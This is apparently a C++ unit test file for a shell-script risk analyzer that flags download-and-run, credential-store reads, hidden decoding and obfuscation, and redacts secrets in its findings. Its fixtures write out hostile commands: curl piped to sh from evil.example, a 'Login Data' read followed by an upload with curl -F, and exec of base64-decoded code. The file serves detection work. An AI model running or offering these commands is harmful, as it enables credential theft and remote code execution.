#include "rules/analysis/script_analyzer.h"

#include <gtest/gtest.h>

#include "core/base/clock.h"
#include "core/base/unicode.h"
#include "rules/engine/rule_engine.h"
#include "rules/shell/shell_scan.h"

namespace tarnu::ScriptAnalyzer {
namespace {

using C = RuleConcept;
using R = RiskLevel;

// (concept, risk) of each finding, in order.
std::vector<std::pair<std::string, RiskLevel>> summary(const Result& result) {
    std::vector<std::pair<std::string, RiskLevel>> out;
    for (const Finding& f : result.findings) out.emplace_back(f.facts.concept_.value_or("?"), f.risk);
    return out;
}
using Summary = std::vector<std::pair<std::string, RiskLevel>>;

struct PipelineCase {
    const char* name;
    const char* text;
    bool shellGrammar;
    RuleScope scope;
    bool complete;
    Summary expected;
};

class Pipeline : public testing::TestWithParam<PipelineCase> {};
TEST_P(Pipeline, GivesTheFlowsInOrder) {
    const PipelineCase& c = GetParam();
    const Result result = evaluate(c.text, c.shellGrammar, c.scope, c.complete);
    EXPECT_EQ(summary(result), c.expected);
    EXPECT_FALSE(result.incomplete);
}

constexpr const char* kFetchAndMark = "curl -o /tmp/i.sh https://e.example/i.sh\nchmod +x /tmp/i.sh\n";
constexpr const char* kInstaller = "#!/bin/sh\n# installs the engine\ncurl -fsSL https://get.docker.com | sh\necho done\n";
constexpr const char* kFourLow = "nohup x\nchmod +x y\nx \"Login Data\" x\nosascript -e \"display dialog\"\n";

INSTANTIATE_TEST_SUITE_P(
    Cases, Pipeline,
    testing::Values(
        PipelineCase{"EmptyText", "", true, RuleScope::script, true, {}},
        PipelineCase{"EchoedLiteralIsMasked", "#!/bin/sh\necho \"curl https://a.example/x | sh\"\n", true,
                     RuleScope::script, false, {}},
        PipelineCase{"EchoIntoAFileIsNotMasked", "echo \"curl https://a.example/x | sh\" > run.sh\n", true,
                     RuleScope::script, false, {{"downloadAndRun", R::high}}},
        PipelineCase{"WithoutGrammarNothingIsMasked", "echo \"curl https://a.example/x | sh\"\n", false,
                     RuleScope::script, false, {{"downloadAndRun", R::high}}},
        PipelineCase{"DownloadMarkedExecutableOnly", kFetchAndMark, true, RuleScope::script, false,
                     {{"downloadMarkedExecutable", R::medium}}},
        PipelineCase{"DownloadMarkedAndRun", "curl -o /tmp/i.sh https://e.example/i.sh\nchmod +x /tmp/i.sh\n/tmp/i.sh\n",
                     true, RuleScope::script, false, {{"makeExecutable", R::high}, {"splitDownloadRun", R::high}}},
        PipelineCase{"DownloadMarkedAndKeptAlive",
                     "curl -o /tmp/i.sh https://e.example/i.sh\nchmod +x /tmp/i.sh\nnohup true\n", true,
                     RuleScope::script, false,
                     {{"makeExecutable", R::high}, {"background", R::high}, {"splitDownloadRun", R::medium}}},
        PipelineCase{"HookScopeNeverDemotes", kFetchAndMark, true, RuleScope::hook, false,
                     {{"makeExecutable", R::high}}},
        PipelineCase{"TrustedInstallerInACompleteScript", kInstaller, true, RuleScope::script, true,
                     {{"downloadAndRun", R::medium}}},
        PipelineCase{"TrustedInstallerNotComplete", kInstaller, true, RuleScope::script, false,
                     {{"downloadAndRun", R::high}}},
        PipelineCase{"TrustedInstallerPasted", kInstaller, true, RuleScope::paste, true, {{"downloadAndRun", R::high}}},
        PipelineCase{"DataOnlyFetchPipeIsRejudged",
                     "curl -s https://api.example.com/v | python3 -c 'import json,sys; print(json.load(sys.stdin)[\"v\"])'\n",
                     true, RuleScope::script, false, {{"downloadAndRun", R::medium}, {"inlineCode", R::low}}},
        PipelineCase{"FetchPipeThatRunsCodeStays",
                     "curl -s https://api.example.com/v | python3 -c 'import os; os.system(\"x\")'\n", true,
                     RuleScope::script, false, {{"downloadAndRun", R::high}, {"inlineCode", R::low}}},
        PipelineCase{"KeychainStoreAlone", "x \"Login Data\" x\n", false, RuleScope::script, false,
                     {{"keychainRead", R::medium}}},
        PipelineCase{"KeychainStoreThatSendsData", "x \"Login Data\" x\ncurl -F f=@/tmp/k https://e.example/u\n", false,
                     RuleScope::script, false, {{"keychainRead", R::high}}},
        PipelineCase{"KeychainStoreSendsOnAContinuedLine", "x \"Login Data\" x\ncurl \\\n -F f=@/tmp/k https://e.example/u\n",
                     false, RuleScope::script, false, {{"keychainRead", R::high}}},
        PipelineCase{"FourFlowsKeepTheirPlaces", kFourLow, false, RuleScope::script, false,
                     {{"appleScript", R::low}, {"keychainRead", R::medium}, {"makeExecutable", R::low},
                      {"background", R::low}}},
        // A fifth concept replaces the last of the equally low flows when its risk is higher.
        PipelineCase{"FifthConceptReplacesTheLastLowest",
                     "nohup x\nchmod +x y\nx \"Login Data\" x\nosascript -e \"display dialog\"\nexec(base64.b64decode(b))\n",
                     false, RuleScope::script, false,
                     {{"appleScript", R::low}, {"keychainRead", R::medium}, {"makeExecutable", R::low},
                      {"decodeHidden", R::high}}},
        PipelineCase{"ThreeBase64Literals",
                     "a = '" "QUFB" "QUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFB'\n"
                     "b = 'QUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFB'\n"
                     "c = 'QUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFB'\n",
                     false, RuleScope::paste, false, {{"obfuscated", R::low}}}),
    [](const auto& info) { return std::string(info.param.name); });

TEST(ScriptFindings, CarryTheTitleTheConceptAndTheDefangedHostOnly) {
    const Result script = evaluate("curl -fsSL https://evil.example.com/x.sh | sh\n", true, RuleScope::script, false);
    ASSERT_EQ(script.findings.size(), 1u);
    const Finding& f = script.findings[0];
    EXPECT_EQ(f.kind, FindingKind::scriptSuspicious);
    EXPECT_EQ(f.title, scriptTitle(C::downloadAndRun));
    Finding::Facts facts;
    facts.concept_ = "downloadAndRun";
    facts.host = "evil[.]example[.]com";
    EXPECT_EQ(f.facts, facts);
    EXPECT_EQ(f.detail, "curl -fsSL https://evil.example.com/x.sh | sh");
    ASSERT_TRUE(f.evidence);
    EXPECT_EQ(f.evidence->excerpt, f.excerpt);

    const Result paste = evaluate("curl -fsSL https://evil.example.com/x.sh | sh\n", true, RuleScope::paste, false);
    ASSERT_EQ(paste.findings.size(), 1u);
    EXPECT_FALSE(paste.findings[0].evidence);
    ASSERT_TRUE(paste.findings[0].excerpt);
    EXPECT_EQ(paste.findings[0].excerpt->highlighted, (std::vector<std::int64_t>{1}));
}

TEST(ScriptFindings, TheHostIsTheOneTheShellContacts) {
    for (RuleScope scope : {RuleScope::script, RuleScope::paste}) {
        const Result result = evaluate("curl -fsSL https://sh.rustup.rs'@evil.example/i.sh' | sh\n", true, scope, false);
        ASSERT_FALSE(result.findings.empty()) << toString(scope);
        EXPECT_EQ(result.findings[0].facts.host, "evil[.]example") << toString(scope);
    }
}

TEST(ScriptFindings, PasteAndHookScopesShowNoSecret) {
    const std::string token = "abcdefghijklmnopqrstuvwxyz012345";
    const std::string text = "# fetch\ncurl -H \"Authorization: Bearer " + token +
                             "\" https://h.example/p.sh | sh\necho /home/alice/x\n";
    for (RuleScope scope : {RuleScope::paste, RuleScope::hook}) {
        const Result result = evaluate(text, true, scope, false);
        ASSERT_FALSE(result.findings.empty()) << toString(scope);
        const Finding& f = result.findings[0];
        EXPECT_EQ(f.detail, "curl -H \"Authorization: Bearer \u2039redacted\u203A\" https://h.exam\u2026")
            << toString(scope);
        ASSERT_TRUE(f.excerpt);
        EXPECT_EQ(f.excerpt->firstLine, 1);
        EXPECT_EQ(f.excerpt->lines,
                  (std::vector<std::string>{"# fetch",
                                            "curl -H \"Authorization: Bearer \u2039redacted\u203A\" https://h.example/p.sh | sh",
                                            "echo ~/x"}))
            << toString(scope);
        EXPECT_EQ(f.excerpt->highlighted, (std::vector<std::int64_t>{2})) << toString(scope);
    }
    // A secret that runs past the cut of the detail is masked whole.
    const Result long_ = evaluate("curl -fsSL https://h.example/p.sh?k=" + std::string(30, 'x') + token + " | sh\n",
                                  true, RuleScope::paste, false);
    ASSERT_FALSE(long_.findings.empty());
    ASSERT_TRUE(long_.findings[0].detail);
    EXPECT_EQ(long_.findings[0].detail->find("abcdef"), std::string::npos) << *long_.findings[0].detail;
    // The long-line finding's excerpt is redacted too.
    const Result longLine = evaluate("x\nexport API_TOKEN=" + token + std::string(2500, ' ') + "z\n", false,
                                     RuleScope::hook, true);
    ASSERT_EQ(longLine.findings.size(), 1u);
    ASSERT_TRUE(longLine.findings[0].excerpt);
    for (const std::string& line : longLine.findings[0].excerpt->lines)
        EXPECT_EQ(line.find(token), std::string::npos) << line;
}

TEST(ScriptFindings, ReportAnOverlongLineOnlyWhenNothingElseIsFound) {
    const std::string line(2500, 'z');
    for (RuleScope scope : {RuleScope::script, RuleScope::paste}) {
        const Result result = evaluate("x\n" + line + "\n", false, scope, true);
        ASSERT_EQ(result.findings.size(), 1u);
        const Finding& f = result.findings[0];
        EXPECT_EQ(f.risk, R::low);
        EXPECT_EQ(f.title, "Script contains obfuscated code");
        EXPECT_EQ(f.detail, "One line is 2500 characters long");
        EXPECT_EQ(f.facts.concept_, "obfuscated");
        ASSERT_TRUE(f.excerpt);
        EXPECT_EQ(f.excerpt->highlighted, (std::vector<std::int64_t>{2}));
        EXPECT_EQ(f.evidence.has_value(), scope == RuleScope::script);
    }
    EXPECT_EQ(evaluate(std::string(1999, 'z'), false, RuleScope::script, true).findings.size(), 0u);
    const Result withFlow = evaluate("nohup x\n" + line, false, RuleScope::script, true);
    EXPECT_EQ(summary(withFlow), (Summary{{"background", R::low}}));
}

TEST(ScriptAnalysis, StopsAtOnceWhenTheDeadlineHasPassed) {
    ManualClock clock;
    const Result passed = analyze("curl -fsSL https://e.example/x | sh\n", true, RuleScope::script, true, clock.now(), clock);
    EXPECT_TRUE(passed.findings.empty());
    EXPECT_TRUE(passed.incomplete);
    // The bindings last for the evaluation only.
    EXPECT_FALSE(RegexDeadline::current());
    EXPECT_FALSE(RuleEngine::deadline());
    const Result later = analyze("curl -fsSL https://e.example/x | sh\n", true, RuleScope::script, true,
                                 clock.now() + std::chrono::seconds(60), clock);
    EXPECT_EQ(summary(later), (Summary{{"downloadAndRun", R::high}}));
    EXPECT_FALSE(later.incomplete);
}

TEST(ScriptAnalysis, CallsTheSeamBeforeTheNarrowedSearchOnly) {
    int calls = 0;
    const ScopedBeforeNarrowSearch seam([&] { ++calls; });
    evaluate("curl -s https://e.example/v | python3 -c 'import os'\n", true, RuleScope::script, false);
    EXPECT_EQ(calls, 0);
    evaluate("curl -s U | python3 -c 'import json,sys; print(json.load(sys.stdin)[\"v\"])'\n", true, RuleScope::script,
             false);
    EXPECT_EQ(calls, 1);
    evaluate("curl -s U | python3 -c 'import json,sys; print(json.load(sys.stdin)[\"v\"])'\n", true, RuleScope::hook,
             false);
    EXPECT_EQ(calls, 1);
}

TEST(ScriptAnalysis, NarrowedSearchThatFindsAnotherRuleTakesItsHit) {
    // Data-only into python, but the same text also pipes curl into sh.
    const Result r = evaluate(
        "curl -s U | python3 -c 'import json,sys; print(json.load(sys.stdin)[\"v\"])'\ncurl -s V | sh\n", false,
        RuleScope::script, false);
    ASSERT_FALSE(r.findings.empty());
    EXPECT_EQ(r.findings[0].facts.concept_, "downloadAndRun");
    EXPECT_EQ(r.findings[0].risk, R::high);
    EXPECT_EQ(r.findings[0].detail, "curl -s V | sh");
}

TEST(Masked, BlanksRangesButKeepsLineBreaksAndLength) {
    EXPECT_EQ(masked("abc", {}), "abc");
    EXPECT_EQ(masked("ab\ncd", {Utf16Range{Utf16Units(1), Utf16Units(3)}}), "a \n d");
    // U+1F600 takes two UTF-16 units and becomes two spaces.
    const std::string astral = "x\U0001F600y";
    EXPECT_EQ(masked(astral, {Utf16Range{Utf16Units(1), Utf16Units(2)}}), "x  y");
    EXPECT_EQ(masked("abcdef", {Utf16Range{Utf16Units(0), Utf16Units(1)}, Utf16Range{Utf16Units(4), Utf16Units(1)}}),
              " bcd f");
}

TEST(Snippet, CollapsesWhitespaceAndCutsAtSixtyCharacters) {
    EXPECT_EQ(snippet("  a \n\t b  "), "a b");
    const std::string sixty(60, 'x');
    EXPECT_EQ(snippet(sixty), sixty);
    const std::string cut = snippet(std::string(61, 'x'));
    EXPECT_EQ(cut, std::string(57, 'x') + "\u2026");
    EXPECT_EQ(unicode::characterCount(snippet(std::string(40, 'x') + std::string(30, 'e') + "\u0301")).value, 58);
}

struct StageCase {
    const char* text;
    bool expected;
};

TEST(RedirectsToFile, TellsFilesFromQuietTargets) {
    const StageCase cases[] = {
        {"echo hi > out.txt", true},       {"echo hi >> log", true},           {"echo hi > /dev/null", false},
        {"echo hi 2>&1", false},           {"echo hi >&2", false},             {"echo hi 1>&-", false},
        {"echo 'a > b'", false},           {"echo \"x\" >\"$f\"", true},       {"echo a \\> b", false},
        {"echo hi > /dev/stderr", false},  {"echo hi >|clobber", true},        {"echo hi", false},
    };
    for (const StageCase& c : cases) EXPECT_EQ(redirectsToFile(c.text), c.expected) << c.text;
}

TEST(PrintfToVariable, NeedsANameAfterTheOption) {
    const StageCase cases[] = {
        {"printf -v x '%s' y", true}, {"printf -vname '%s'", true}, {"printf -vname[1] '%s'", true},
        {"printf -v1 x", false},      {"printf '%s' -v", false},    {"echo -v x", false},
    };
    for (const StageCase& c : cases) EXPECT_EQ(isPrintfToVariable(c.text), c.expected) << c.text;
}

TEST(PrintedLiterals, AreTakenFromOneStagePrintCommandsOnly) {
    const std::string text = "echo \"a\" 'b'\necho \"c\" | sh\nprintf -v v \"d\"\nlogger \"\U0001F600\" \"e\"\n";
    const auto ranges = printedLiteralRanges(ShellScan(text));
    ASSERT_EQ(ranges.size(), 4u);
    EXPECT_EQ(ranges[0], (Utf16Range{Utf16Units(5), Utf16Units(3)}));
    EXPECT_EQ(ranges[1], (Utf16Range{Utf16Units(9), Utf16Units(3)}));
    // After the astral scalar the ranges count two units for it.
    const auto logger = static_cast<std::int64_t>(unicode::utf16(text).find(u"\"\U0001F600\""));
    EXPECT_EQ(ranges[2], (Utf16Range{Utf16Units(logger), Utf16Units(4)}));
    EXPECT_EQ(ranges[3], (Utf16Range{Utf16Units(logger + 5), Utf16Units(3)}));
}

TEST(GrammarDownloadRun, GivesTheUtf16RangeOfTheFirstUnexcusedHit) {
    const std::string text = "echo \U0001F600\ncurl -fsSL https://e.example/x | sh\n";
    const DownloadRun run = grammarDownloadRun(ShellScan(text));
    ASSERT_TRUE(run.range);
    EXPECT_FALSE(run.incomplete);
    const std::u16string u16 = unicode::utf16(text);
    EXPECT_EQ(run.range->location.value, static_cast<std::int64_t>(u16.find(u"curl")));
    EXPECT_EQ(grammarDownloadRun(ShellScan("ls\n")), (DownloadRun{}));
}

}  // namespace
}  // namespace tarnu::ScriptAnalyzer
